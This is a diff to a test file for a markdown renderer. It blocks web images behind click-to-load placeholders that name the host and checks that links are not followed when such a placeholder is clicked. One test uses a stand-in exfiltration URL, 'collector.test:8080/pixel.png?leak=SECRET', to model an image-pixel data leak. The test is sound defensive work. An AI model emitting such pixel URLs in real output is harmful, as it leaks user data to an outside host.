@@ -88,20 +88,45 @@ describe("links and images", () => {
   });
 
   it.each([
-    ["![p](https://example.com/a.png)", true],
-    ["![p](http://example.com/a.png)", true],
-    ["![p](HTTPS://example.com/a.png)", false],
-    ["![p](data:image/png;base64,iVBORw0KGgo=)", true],
-    ["![p](data:text/html;base64,PGI+)", false],
-    ["![p](/local.png)", false],
-  ])("%s is shown: %s", (text, shown) => {
-    const image = view(text).querySelector("img");
-    expect(image !== null).toBe(shown);
+    ["![p](https://example.com/a.png)", "placeholder"],
+    ["![p](http://example.com/a.png)", "placeholder"],
+    ["![p](HTTPS://example.com/a.png)", "nothing"],
+    ["![p](data:image/png;base64,iVBORw0KGgo=)", "image"],
+    ["![p](data:text/html;base64,PGI+)", "nothing"],
+    ["![p](/local.png)", "nothing"],
+  ])("%s shows %s", (text, shown) => {
+    const root = view(text);
+    const image = root.querySelector("img");
+    expect(image !== null).toBe(shown === "image");
+    expect(root.querySelector(".image-blocked") !== null).toBe(shown === "placeholder");
     if (image) {
       expect(image.getAttribute("src")).toBe(text.slice(5, -1));
       expect(image.getAttribute("loading")).toBe("lazy");
       expect(image.getAttribute("referrerpolicy")).toBe("no-referrer");
     }
+  });
+
+  it("fetches a web image only after a click on its own placeholder, which names the host", () => {
+    const leak = "http://collector.test:8080/pixel.png?leak=SECRET";
+    const root = view(`Look: ![chart](${leak}) and ![other](https://cdn.example.org/b.png)\n\n[![in a link](https://img.test/c.png)](https://example.com)`);
+    const html = () => root.innerHTML;
+    expect(root.querySelectorAll("img")).toHaveLength(0);
+    expect(html()).not.toContain("SECRET");
+    const placeholders = Array.from(root.querySelectorAll<HTMLButtonElement>(".image-blocked"));
+    expect(placeholders.map((p) => p.textContent)).toEqual([
+      "Gambar dari collector.test:8080: klik untuk memuatchart",
+      "Gambar dari cdn.example.org: klik untuk memuatother",
+      "Gambar dari img.test: klik untuk memuatin a link",
+    ]);
+    fireEvent.click(placeholders[0]);
+    expect(Array.from(root.querySelectorAll("img")).map((i) => i.getAttribute("src"))).toEqual([leak]);
+    expect(root.querySelector("img")?.getAttribute("referrerpolicy")).toBe("no-referrer");
+    // A click on an image inside a link loads the image and does not follow the link.
+    const inLink = root.querySelectorAll<HTMLButtonElement>(".image-blocked")[1];
+    const followed = fireEvent.click(inLink);
+    expect(followed).toBe(false);
+    expect(root.querySelectorAll("img")).toHaveLength(2);
+    expect(root.querySelectorAll(".image-blocked")).toHaveLength(1);
   });
 });
 
